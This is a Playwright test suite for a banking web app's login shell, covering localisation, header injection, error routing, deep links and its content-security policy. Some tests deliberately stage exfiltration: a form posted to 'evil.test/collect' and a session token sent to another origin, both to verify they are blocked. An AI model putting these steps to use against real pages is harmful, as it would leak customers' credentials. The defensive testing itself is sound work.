/**
 * The single page in Chromium: the pre-login page, Arabic, the request patch's headers (and their
 * absence on other origins), the error route, the back button, the three deep links and the
 * old-browser page.
 */
import AxeBuilder from '@axe-core/playwright';
import type { Page, Request } from '@playwright/test';
import { resolveServerRoot } from '../tools/build-config.js';
import { test, expect } from './support/fixtures.js';

const SERVER_ROOT = resolveServerRoot(process.env.CHANNEL_SERVER_ROOT);
const IE11 = 'Mozilla/5.0 (Windows NT 10.0; WOW64; Trident/7.0; rv:11.0) like Gecko';
const SHELL_HEADERS = ['x-access-token', 'lang', 'tenant_id', 'device'];

async function openPage(page: Page, address = '/'): Promise<void> {
  await page.goto(address);
  await expect(page.locator('custom-qx-login #userid')).toBeVisible();
  // The post-import start-up has run once the request patch is in place.
  await expect.poll(() => page.evaluate(() => window.loginPageSelection)).toBe(0);
}

function scopeValue(page: Page, name: string) {
  return page.evaluate((n) => (document.getElementById('mainbody') as unknown as Record<string, unknown>)[n], name);
}

/** Index of the pre-login page on show, from the page set's own marks. */
function shownPage(page: Page) {
  return page.evaluate(() =>
    Array.from(document.getElementById('preLoginIronPages')!.children).findIndex((c) =>
      c.hasAttribute('data-page-selected'),
    ),
  );
}

function sendXhr(page: Page, url: string) {
  return page.evaluate(
    (u) =>
      new Promise<number>((resolve) => {
        const xhr = new XMLHttpRequest();
        xhr.open('GET', u);
        xhr.onloadend = () => resolve(xhr.status);
        xhr.send();
      }),
    url,
  );
}

async function logIn(page: Page): Promise<void> {
  const login = page.locator('custom-qx-login');
  await login.locator('#userid').fill('retailuser');
  await login.locator('#password').fill('Retail#2024');
  await login.locator('#loginButton').click();
  await expect(page.locator('#loginIronPages elements-dashboard')).toBeVisible();
}

test.describe('the pre-login page', () => {
  test('shows the login page, page 0 of 34, and no logged-in frame', async ({ page }) => {
    await openPage(page);
    await expect(page.locator('custom-qx-login h1')).toHaveText('Log in to online banking');
    expect(await shownPage(page)).toBe(0);
    expect(await page.evaluate(() => document.getElementById('preLoginIronPages')!.children.length)).toBe(34);
    await expect(page.locator('#preLoginIronPages atm-locator-main')).toBeHidden();
    await expect(page.locator('zr-app-route')).toHaveCount(0);
    await expect(page.locator('#prelogindiv')).toBeVisible();
    expect(await page.evaluate(() => [document.documentElement.lang, document.body.dir])).toEqual(['en-US', 'ltr']);
    expect(await scopeValue(page, 'imageBaseUrl')).toBe(new URL(page.url()).origin);
    // The common list, on its zero-delay timer: the navigation and push elements appear with it.
    await expect.poll(() => scopeValue(page, 'asyncImportsLoaded')).toBe(true);
    expect(await scopeValue(page, 'asyncScriptsLoaded')).toBe(true);
    await expect(page.locator('#customNavigation')).toBeAttached();
    await expect(page.locator('#pushNotificationElement')).toBeAttached();
    const { violations } = await new AxeBuilder({ page }).include('custom-qx-login').analyze();
    expect(violations.filter((v) => v.impact === 'serious' || v.impact === 'critical')).toEqual([]);
  });

  test('turns right to left in Arabic', async ({ page }) => {
    await openPage(page, '/?lang=ar');
    expect(
      await page.evaluate(() => [document.documentElement.lang, document.body.dir, window.ZRi18nMsg.lang]),
    ).toEqual(['ar', 'rtl', 'ar']);
    await expect(page.locator('custom-qx-login h1')).toHaveText('تسجيل الدخول إلى الخدمات المصرفية عبر الإنترنت');
    const field = page.locator('custom-qx-login #userid');
    expect(await field.evaluate((el) => getComputedStyle(el).direction)).toBe('rtl');
    const { violations } = await new AxeBuilder({ page }).include('custom-qx-login').analyze();
    expect(violations.filter((v) => v.impact === 'serious' || v.impact === 'critical')).toEqual([]);
  });
});

test.describe('the request patch', () => {
  test('sends the four headers before login, the currency load among the first', async ({ page, server }) => {
    await openPage(page);
    await expect.poll(async () => (await server.requests({ path: '/api/CurrencyConfigs' })).length).toBe(1);
    const [currencies] = await server.requests({ path: '/api/CurrencyConfigs' });
    expect(currencies.headers).toMatchObject({
      'x-access-token': 'undefined',
      lang: 'en-US',
      tenant_id: 'TF',
      device: 'desktop',
    });
    // The configuration record was fetched before the patch existed.
    const [config] = await server.requests({ path: '/api/GlimmerConfigs' });
    expect(SHELL_HEADERS.filter((h) => h in config.headers)).toEqual([]);
  });

  test.describe('on other origins', () => {
    // The policy would stop these requests before they left; the test lets them go to see what they carry.
    test.use({ bypassCSP: true });

    test("adds them for the server root's origin, and none for any other", async ({ page }) => {
      const seen = new Map<string, Record<string, string>>();
      const record = (request: Request) => seen.set(new URL(request.url()).origin, request.headers());
      await page.route('https://elsewhere.example/**', async (route) => {
        record(route.request());
        await route.fulfill({ status: 200, headers: { 'access-control-allow-origin': '*' }, body: '{}' });
      });
      await page.route(`${SERVER_ROOT}/api/**`, async (route) => {
        // The shell's headers make the browser ask first.
        const preflight = route.request().method() === 'OPTIONS';
        if (!preflight) record(route.request());
        const allow = { 'access-control-allow-origin': '*', 'access-control-allow-headers': '*' };
        await route.fulfill({ status: preflight ? 204 : 200, headers: allow, body: preflight ? '' : '{}' });
      });
      await openPage(page);
      await page.evaluate(() => sessionStorage.setItem('auth_token', 'secret-token'));
      expect(await sendXhr(page, 'https://elsewhere.example/data')).toBe(200);
      expect(SHELL_HEADERS.filter((h) => h in seen.get('https://elsewhere.example')!)).toEqual([]);
      // A screen's own attempt to send the token elsewhere is dropped too.
      await page.evaluate(() => {
        const xhr = new XMLHttpRequest();
        xhr.open('GET', 'https://elsewhere.example/again');
        xhr.setRequestHeader('x-access-token', sessionStorage.getItem('auth_token')!);
        xhr.send();
      });
      await expect.poll(() => seen.get('https://elsewhere.example')?.['x-access-token'] ?? 'none').toBe('none');

      // In a browser the server root is the page's own origin; a packaged app's root is another one.
      await sendXhr(page, `${SERVER_ROOT}/api/x`);
      expect(SHELL_HEADERS.filter((h) => h in seen.get(SERVER_ROOT)!)).toEqual([]);
      await page.evaluate((root) => (window.ZRUtils.baseurl = root), SERVER_ROOT);
      await sendXhr(page, `${SERVER_ROOT}/api/x`);
      expect(seen.get(SERVER_ROOT)?.['x-access-token']).toBe('secret-token');
    });
  });

  test.describe('after a request with no answer', () => {
    test.use({ allowedConsoleErrors: [/ERR_EMPTY_RESPONSE|ERR_CONNECTION|Failed to load resource/] });

    test('shows the error route, but not after an abort', async ({ page, server }) => {
      await openPage(page);
      await logIn(page);
      await server.scenario({ path: '/api/Dropped', action: 'hang', ms: 2000 });
      await page.evaluate(() => {
        const ajax = document.createElement('zr-ajax');
        ajax.url = '/api/Dropped';
        ajax.generateRequest();
        ajax.abort();
      });
      await page.waitForTimeout(200);
      await expect(page.locator('#loginIronPages elements-dashboard')).toBeVisible();

      await server.scenario({ path: '/api/Gone', action: 'drop' });
      await page.evaluate(() => {
        const ajax = document.createElement('zr-ajax');
        ajax.url = '/api/Gone';
        ajax.generateRequest();
      });
      const screen = page.locator('#loginIronPages error-msg');
      await expect(screen).toBeAttached();
      expect(await screen.evaluate((el) => (el as HTMLElement & { data?: unknown }).data)).toEqual({
        iconName: 'cloud-off',
        title: 'm_ErrormessageTitle',
        description: 'm_ErrormessageDesc',
      });
      // A real page: the texts as the customer reads them, and the way back to the dashboard.
      await expect(screen.locator('h1')).toHaveText('No connection');
      await expect(screen.locator('p')).toContainText('connection');
      await screen.locator('#errorBack').click();
      await expect(page.locator('#loginIronPages elements-dashboard')).toBeVisible();
    });
  });
});

test.describe('the back button', () => {
  test('follows the back arrow of the page on show, and does nothing on a page without one', async ({ page }) => {
    await openPage(page);
    await page.evaluate(() => {
      (window as unknown as { routes: unknown[] }).routes = [];
      window.zr_navigate_to = (route: string, data?: unknown) =>
        (window as unknown as { routes: unknown[] }).routes.push([route, data]);
      const atm = document.querySelector('atm-locator-main') as HTMLElement & { leftAction?: unknown };
      atm.leftAction = { leftIcon: 'arrow-back', lefthref: '/dashboard' };
    });
    const press = () => page.evaluate(() => document.dispatchEvent(new Event('backbutton', { cancelable: true })));
    await press();
    await page.evaluate(() => ((document.getElementById('mainbody') as unknown as { selected: number }).selected = 2));
    expect(await shownPage(page)).toBe(2);
    await press();
    expect(await page.evaluate(() => (window as unknown as { routes: unknown[] }).routes)).toEqual([
      ['/dashboard', {}],
    ]);
  });
});

test.describe('deep links', () => {
  for (const [address, pageIndex] of [
    ['/?ZUL_DATA=abc', 13],
    ['/?randomToken=t0k3n', 17],
    ['/?x=1&ZUL_DATA=abc', 0],
    ['/?x=1&randomToken=t', 0],
    ['/?unknown=1', 0],
  ] as const) {
    test(`${address} shows pre-login page ${pageIndex}`, async ({ page }) => {
      await page.goto(address);
      await expect.poll(() => scopeValue(page, 'selected')).toBe(pageIndex);
      // Checked once: a later ready event changes nothing.
      await page.evaluate(
        () => ((document.getElementById('mainbody') as unknown as { selected: number }).selected = 5),
      );
      await page.evaluate(() => document.dispatchEvent(new Event('WebComponentsReady')));
      await page.waitForTimeout(100);
      expect(await shownPage(page)).toBe(5);
    });
  }

  test('?refNo= opens shopping-mall mode, with the low toolbar after login', async ({ page }) => {
    await openPage(page, '/?refNo=R42');
    expect(await scopeValue(page, 'isShoppingMall')).toBe(true);
    await logIn(page);
    const toolbar = page.locator('#index_paperToolbar');
    await expect(toolbar).toHaveAttribute('data-shopping-mall', '');
    expect(await toolbar.evaluate((el) => getComputedStyle(el).height)).toBe('70px');
  });
});

test.describe('an old Internet Explorer', () => {
  test.use({ userAgent: IE11 });

  test('ends on page 25 with the session store cleared, the role kept on the scope', async ({ page }) => {
    await page.addInitScript(() => {
      if (!sessionStorage.getItem('seeded')) {
        sessionStorage.setItem('seeded', '1');
        sessionStorage.setItem('role', 'RM');
      }
    });
    await page.goto('/');
    await expect.poll(() => scopeValue(page, 'selected')).toBe(25);
    expect(await scopeValue(page, 'role')).toBe('RM');
    expect(await scopeValue(page, 'loggedin')).toBe(false);
    expect(
      await page.evaluate(() =>
        Object.keys(sessionStorage).filter((k) => k !== 'tenantId' && k !== 'lang' && k !== 'seeded'),
      ),
    ).toEqual([]);
  });
});

test.describe('the content-security policy', () => {
  test('header and meta keep forms, the base address and plug-ins to the page; a form to elsewhere is refused', async ({
    browser,
    baseURL,
  }) => {
    // A page of its own: the violation provoked here would fail the checked page of the fixtures.
    const context = await browser.newContext({ baseURL });
    const page = await context.newPage();
    await page.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { violations: string[] }).violations = seen;
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
    });
    const answer = await page.goto('/');
    const header = answer!.headers()['content-security-policy'] ?? '';
    const meta = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
    for (const policy of [header, meta]) {
      for (const directive of ["form-action 'self'", "base-uri 'self'", "object-src 'none'"]) {
        expect(policy).toContain(directive);
      }
    }
    const requests: string[] = [];
    page.on('request', (r) => requests.push(r.url()));
    await page.evaluate(() => {
      const form = document.createElement('form');
      form.action = 'https://evil.test/collect';
      form.method = 'post';
      document.body.append(form);
      form.submit();
    });
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { violations: string[] }).violations))
      .toContain('form-action');
    expect(requests.some((u) => u.startsWith('https://evil.test'))).toBe(false);
    await context.close();
  });
});
